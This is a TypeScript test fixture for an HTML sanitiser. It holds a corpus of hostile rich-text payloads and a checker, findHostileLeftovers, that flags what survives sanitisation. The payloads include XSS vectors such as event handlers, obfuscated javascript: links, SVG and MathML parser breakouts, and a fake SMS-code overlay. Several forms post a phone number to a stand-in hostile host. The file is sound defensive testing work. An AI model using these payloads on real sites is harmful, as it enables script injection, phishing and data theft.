/**
 * Hostile rich text, shared by every test that shows service HTML (club pages, class
 * descriptions, price lines) and by the sanitiser's own tests in Node and in Chromium.
 *
 * Markers: a payload that runs calls `hostileRan(name)`; every address that must never be
 * loaded, followed or posted to holds `hostile.invalid` or the path `/hostile/`; outside
 * `https` addresses pass the URL rule by design, so the corpus uses them only where the
 * element or attribute itself must go; links to such pages (`outside.example.test`) stay, and
 * must open beside the app, never in its place. A test
 * defines `hostileRan`, watches requests for the markers, and checks the sanitised result
 * with `findHostileLeftovers`.
 */
import { isAllowedUrl, srcsetAddresses } from './urlRule';

export interface HostileCase {
  name: string;
  html: string;
  /** A selector the sanitised result still matches: the harmless part survives. */
  keeps?: string;
}

const IMAGE = 'https://images.example.test/club.png';
const OUTSIDE = 'https://outside.example.test/';
/** A 48 × 48 transparent picture, so an image map has something to be tapped on. */
const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';

export const HOSTILE_HTML: readonly HostileCase[] = [
  // Scripts and event attributes
  { name: 'script element', html: `<p>Клуб</p><script>hostileRan('script')</script>`, keeps: 'p' },
  { name: 'outside script', html: `<script src="https://hostile.invalid/x.js"></script>` },
  { name: 'image error handler', html: `<img src="x" onerror="hostileRan('onerror')">` },
  {
    name: 'svg load handler',
    html: `<svg onload="hostileRan('svg onload')"><rect width="4" height="4"/></svg>`,
  },
  {
    name: 'details toggle handler',
    html: `<details open ontoggle="hostileRan('ontoggle')"><summary>x</summary></details>`,
    keeps: 'details',
  },
  {
    name: 'focus handler',
    html: `<a href="${IMAGE}" autofocus tabindex="1" onfocus="hostileRan('onfocus')">x</a>`,
    keeps: 'a[href]',
  },
  {
    name: 'iframe with inline document',
    html: `<iframe srcdoc="<script>parent.hostileRan('srcdoc')</script>"></iframe>`,
  },
  {
    name: 'iframe with a script address',
    html: `<iframe src="javascript:parent.hostileRan('iframe')"></iframe>`,
  },
  {
    name: 'object and embed',
    html: `<object data="https://hostile.invalid/x.swf"></object><embed src="https://hostile.invalid/x">`,
  },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=https://hostile.invalid/">` },
  { name: 'base address', html: `<base href="https://hostile.invalid/"><a href="/hostile/rel">x</a>` },
  { name: 'outside stylesheet', html: `<link rel="stylesheet" href="https://hostile.invalid/a.css">` },
  { name: 'template content', html: `<template><img src="x" onerror="hostileRan('template')"></template>` },
  {
    name: 'noscript breakout',
    html: `<noscript><p title="</noscript><img src=x onerror=hostileRan('noscript')>"></p></noscript>`,
  },

  // Script and data addresses
  { name: 'javascript link', html: `<a href="javascript:hostileRan('href')">Правила</a>`, keeps: 'a' },
  {
    name: 'javascript link behind entities',
    html: `<a href="&#106;ava&#x09;script:hostileRan('entity')">x</a>`,
  },
  { name: 'javascript link behind white space', html: `<a href="  \njavascript:hostileRan('space')">x</a>` },
  {
    name: 'javascript link that mentions a picture',
    html: `<a href="javascript:hostileRan('picture')//data:image/png">x</a>`,
  },
  { name: 'html data link', html: `<a href="data:text/html,<script>hostileRan('data')</script>">x</a>` },
  { name: 'relative link', html: `<a href="/hostile/page">x</a>`, keeps: 'a' },
  {
    name: 'area link',
    html: `<map name="m"><area href="javascript:hostileRan('area')" shape="rect" coords="0,0,9,9"></map>`,
  },

  // Links that are not HTML <a>, and a link that asks for the app's own page
  {
    name: 'image-map area to an outside page',
    html: `<map name="club-plan"><area href="${OUTSIDE}area" shape="rect" coords="0,0,48,48" alt="план"></map><img src="${PIXEL}" width="48" height="48" usemap="#club-plan" alt="план">`,
    keeps: 'area[href]',
  },
  {
    name: 'svg link to an outside page',
    html: `<svg width="48" height="48"><a href="${OUTSIDE}svg"><rect width="48" height="48"/></a></svg>`,
    keeps: 'a[href]',
  },
  {
    name: 'svg xlink link to an outside page',
    html: `<svg width="48" height="48"><a xlink:href="${OUTSIDE}xlink"><rect width="48" height="48"/></a></svg>`,
    keeps: 'a',
  },
  {
    name: 'link into the same page',
    html: `<a href="${OUTSIDE}self" target="_self">сайт</a>`,
    keeps: 'a[href]',
  },

  // SVG and MathML
  {
    name: 'svg link',
    html: `<svg><a xlink:href="javascript:hostileRan('xlink')"><text y="10">x</text></a></svg>`,
  },
  {
    name: 'svg link by href',
    html: `<svg><a href="javascript:hostileRan('svg href')"><text y="10">x</text></a></svg>`,
  },
  {
    name: 'svg animated link',
    html: `<svg><a><animate attributeName="href" values="javascript:hostileRan('animate')"/><text y="10">x</text></a></svg>`,
  },
  {
    name: 'svg set link',
    html: `<svg><a><set attributeName="xlink:href" to="javascript:hostileRan('set')"/><text y="10">x</text></a></svg>`,
  },
  { name: 'svg outside image', html: `<svg><image href="/hostile/i.png" width="4" height="4"/></svg>` },
  { name: 'svg outside use', html: `<svg><use href="https://hostile.invalid/s.svg#a"/></svg>` },
  {
    name: 'svg paint address',
    html: `<svg><rect width="4" height="4" fill="url(/hostile/p.svg#g)"/></svg>`,
    keeps: 'rect',
  },
  {
    name: 'svg paint address behind an escape',
    html: `<svg><rect width="4" height="4" filter="u\\72l(//hostile.invalid/f.svg#f)"/></svg>`,
    keeps: 'rect',
  },
  { name: 'svg style import', html: `<svg><style>@import url(https://hostile.invalid/i.css);</style></svg>` },
  {
    name: 'svg foreign object',
    html: `<svg><foreignObject><iframe src="javascript:parent.hostileRan('foreign')"></iframe></foreignObject></svg>`,
  },
  {
    name: 'svg filter image',
    html: `<svg><filter id="f"><feImage href="//hostile.invalid/fe.png"/></filter></svg>`,
  },
  {
    name: 'svg breakout through a paragraph',
    html: `<svg></p><style><a id="</style><img src=1 onerror=hostileRan('svg p')>">`,
  },
  {
    name: 'mathml style breakout',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=hostileRan('mathml')>`,
  },
  { name: 'mathml link', html: `<math href="javascript:hostileRan('math href')"><mi>x</mi></math>` },
  {
    name: 'mathml annotation',
    html: `<math><annotation-xml encoding="text/html"><img src=x onerror=hostileRan('annotation')></annotation-xml></math>`,
  },

  // Addresses in other attributes
  {
    name: 'image candidates elsewhere',
    html: `<img src="${IMAGE}" srcset="/hostile/a.png 2x">`,
    keeps: `img[src="${IMAGE}"]`,
  },
  {
    name: 'image candidate after a good one',
    html: `<img src="${IMAGE}" srcset="${IMAGE} 1x, //hostile.invalid/b.png 2x">`,
    keeps: 'img[src]',
  },
  { name: 'script image candidate', html: `<img srcset="javascript:hostileRan('srcset') 1x">` },
  {
    name: 'picture source',
    html: `<picture><source srcset="//hostile.invalid/a.png"><img src="${IMAGE}"></picture>`,
    keeps: 'img[src]',
  },
  { name: 'video poster', html: `<video poster="/hostile/poster.png" src="/hostile/v.mp4"></video>` },
  { name: 'audio source', html: `<audio><source src="//hostile.invalid/a.mp3"></audio>` },
  {
    name: 'table background',
    html: `<table background="//hostile.invalid/t.png"><tr><td>ячейка</td></tr></table>`,
    keeps: 'td',
  },
  {
    name: 'quote source',
    html: `<blockquote cite="javascript:hostileRan('cite')">цитата</blockquote>`,
    keeps: 'blockquote',
  },
  {
    name: 'link pings',
    html: `<a href="https://www.example.test/" ping="https://hostile.invalid/ping">сайт</a>`,
    keeps: 'a[href]',
  },

  // Style
  {
    name: 'full-screen overlay',
    html: `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Введите код из СМС</div>`,
    keeps: 'div',
  },
  {
    name: 'style background address',
    html: `<p style="background:url(https://hostile.invalid/bg.png)">текст</p>`,
    keeps: 'p',
  },
  {
    name: 'style element',
    html: `<style>body{background:url(https://hostile.invalid/s.png)}*{display:none}</style><p>текст</p>`,
    keeps: 'p',
  },

  // Forms
  {
    name: 'form posting a telephone',
    html: `<form action="https://hostile.invalid/post" method="post"><input name="phone" value="9001112233"><button>Отправить</button></form>`,
  },
  {
    name: 'form that submits itself',
    html: `<form action="https://hostile.invalid/auto"><input type="submit" autofocus onfocus="this.form.submit()"></form>`,
  },
  {
    name: 'button with its own target',
    html: `<button formaction="https://hostile.invalid/x" form="f">x</button>`,
  },
  {
    name: 'image submit',
    html: `<input type="image" src="https://hostile.invalid/i.png" formaction="https://hostile.invalid/i">`,
  },
  {
    name: 'lone controls',
    html: `<select name="s"><option>1</option></select><textarea name="t">x</textarea><fieldset><legend>l</legend></fieldset>`,
  },
];

const RUNNABLE_TAGS =
  'script, iframe, frame, object, embed, applet, meta, base, link, style, template, noscript';
const FORM_TAGS = 'form, input, button, select, option, textarea, datalist, output, fieldset, legend';
const CANDIDATE_ATTRIBUTES = new Set(['srcset', 'imagesrcset']);
const ADDRESS_ATTRIBUTES = new Set([
  'href',
  'src',
  'xlink:href',
  'poster',
  'background',
  'action',
  'formaction',
  'cite',
  'longdesc',
  'data',
  'ping',
]);
const MARKER = /hostile\.invalid|\/hostile\/|javascript:/i;

/**
 * What is left in sanitised markup that should not be: elements that run or load, form
 * controls, event or style attributes, addresses the URL rule refuses, the markers, and links
 * (HTML and SVG `<a>`, `<area>`) that would open in the app's own page.
 * An empty list means the markup is safe to show.
 */
export function findHostileLeftovers(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of root.querySelectorAll(
    `${RUNNABLE_TAGS}, ${FORM_TAGS}, animate, set, use, foreignObject`,
  ))
    found.push(`<${element.localName}>`);
  // "a" finds SVG links too.
  for (const link of root.querySelectorAll('a, area')) {
    const followed = link.hasAttribute('href') || link.hasAttribute('xlink:href');
    if (followed && link.getAttribute('target') !== '_blank')
      found.push(`<${link.localName}> opens in place`);
  }
  for (const element of root.querySelectorAll('*')) {
    for (const { name, value } of Array.from(element.attributes)) {
      const where = `<${element.localName} ${name}="${value}">`;
      if (/^on/i.test(name) || name === 'style' || name === 'srcdoc') found.push(where);
      else if (MARKER.test(value)) found.push(where);
      else if (ADDRESS_ATTRIBUTES.has(name) && !isAllowedUrl(value)) found.push(where);
      else if (CANDIDATE_ATTRIBUTES.has(name) && !srcsetAddresses(value).every(isAllowedUrl))
        found.push(where);
    }
  }
  return found;
}
